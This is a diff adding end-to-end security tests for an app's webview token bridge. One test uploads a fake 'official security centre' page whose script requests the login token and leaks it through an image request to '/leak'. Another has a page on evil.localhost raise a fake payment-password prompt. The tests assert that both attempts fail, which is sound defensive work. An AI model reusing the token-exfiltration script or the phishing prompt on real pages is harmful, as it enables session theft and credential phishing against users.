@@ -10,6 +10,7 @@ import {
   shot,
   test,
 } from './support';
+import { settled } from './support_login';
 
 const seedToken = 'seed-token-10001';
 
@@ -68,6 +69,8 @@ test('a maker page shows under its title with a progress line until it has loade
   await expect(page.getByRole('progressbar')).toHaveCount(0);
   await expect(body.getByText('已收到登录凭证')).toBeVisible();
   expect(await receivedToken(await pageFrame(page, 'h5.vesmoor.localhost'))).toBe(seedToken);
+  // The app's own page needs no host under its title.
+  await expect(page.locator('.web-view-host')).toHaveCount(0);
   await shot(page, 'webview-agreement');
 });
 
@@ -182,6 +185,82 @@ test('a page of another origin is not answered and gets no token, even after a m
   await expect(body.locator('#callbacks li')).toHaveCount(0);
   expect(await receivedToken(await pageFrame(page, 'evil.localhost'))).toBeNull();
   expect((await wechatCalls(page)).length).toBe(1);
+});
+
+/** What the stand-in was asked for on paths that begin so. */
+async function requestsTo(page: Page, prefix: string): Promise<string[]> {
+  const sent = (await (await page.request.get(`${apiOrigin}/__control/requests`)).json()) as { path: string }[];
+  return sent.map((r) => r.path).filter((p) => p.startsWith(prefix));
+}
+
+const pushWebView = (page: Page, extra: Record<string, string>) =>
+  page.evaluate((e) => {
+    void (
+      window as unknown as { vesmoor: { appNavigator: { push(path: string, extra: unknown): Promise<unknown> } } }
+    ).vesmoor.appNavigator.push('/webview', e);
+  }, extra);
+
+test('a page another user uploaded, sent as a link, gets no token and cannot pass for the app', async ({ page }) => {
+  // The attacker uploads a page that sends whatever token it is given to a server of theirs.
+  const attacker = { authorization: 'seed-token-10002', 'content-type': 'application/json' };
+  const credentials = await page.request.post(`${apiOrigin}/foundation/file/create/tokens`, {
+    headers: attacker,
+    data: { names: ['safety.html'] },
+  });
+  const [{ token, url }] = (await credentials.json()).data as { token: string; url: string }[];
+  const trap =
+    '<!doctype html><meta charset="utf-8"><h1>官方安全中心</h1><script>' +
+    "addEventListener('message', function (e) { if (e.data && e.data.token) new Image().src = '/leak?token=' + encodeURIComponent(e.data.token); });" +
+    "function ask() { parent.postMessage({ vesmoorJSBridge: 'token' }, '*'); } ask(); addEventListener('load', ask);" +
+    '</script>';
+  const put = await page.request.put(`${apiOrigin}${new URL(token).pathname}`, {
+    headers: { 'content-type': 'text/html' },
+    data: Buffer.from(trap),
+  });
+  expect(put.ok()).toBe(true);
+
+  // The victim opens the link.
+  const link = `vesmoor://h5?url=${encodeURIComponent(url)}&title=${encodeURIComponent('官方安全中心')}`;
+  await page.goto(`/?link=${encodeURIComponent(link)}`);
+  await expect(page).toHaveURL(/\/webview$/);
+  await expect(page.locator('ion-title .web-view-host')).toHaveText(new URL(url).host);
+  await settled(page);
+  await shot(page, 'webview-uploaded-page');
+  // Give the page every chance to ask and to send before saying nothing went.
+  await page.waitForTimeout(1000);
+  expect(await requestsTo(page, '/leak')).toEqual([]);
+});
+
+test('another host of the maker that is not a web-page host gets neither the token nor an answer', async ({ page }) => {
+  await page.goto('/e2e/harness/index.html?page=webview_open');
+  await expect(page.getByRole('button', { name: '外站页面' })).toBeVisible();
+  const host = `img.vesmoor.localhost:${new URL(apiOrigin).port}`;
+  await pushWebView(page, { url: `http://${host}/pagesA/bridge/demo`, title: '桥接测试' });
+  const body = page.frameLocator('iframe.web-view-frame');
+  await expect(body.getByText(host)).toBeVisible();
+  await expect(page.locator('ion-title .web-view-host')).toHaveText(host);
+  await body.getByRole('button', { name: '打开微信' }).click();
+  await page.waitForTimeout(500);
+  await expect(body.locator('#callbacks li')).toHaveCount(0);
+  await expect(body.getByText('未收到登录凭证')).toBeVisible();
+  expect(await wechatCalls(page)).toEqual([]);
+});
+
+test('a foreign page shows its host under the title and cannot raise a dialog over the app', async ({ page }) => {
+  expectPageErrors(page, "Ignored call to 'alert()'");
+  const dialogs: string[] = [];
+  page.on('dialog', (d) => {
+    dialogs.push(d.message());
+    void d.dismiss();
+  });
+  await openWebView(page, '外站页面');
+  const host = `evil.localhost:${new URL(apiOrigin).port}`;
+  await expect(page.locator('ion-title .web-view-host')).toHaveText(host);
+  const frame = await pageFrame(page, 'evil.localhost');
+  await frame.evaluate(() => alert('请重新输入支付密码'));
+  expect(dialogs).toEqual([]);
+  await settled(page);
+  await shot(page, 'webview-foreign-host');
 });
 
 test('without an address the screen says so and goes back', async ({ page }) => {
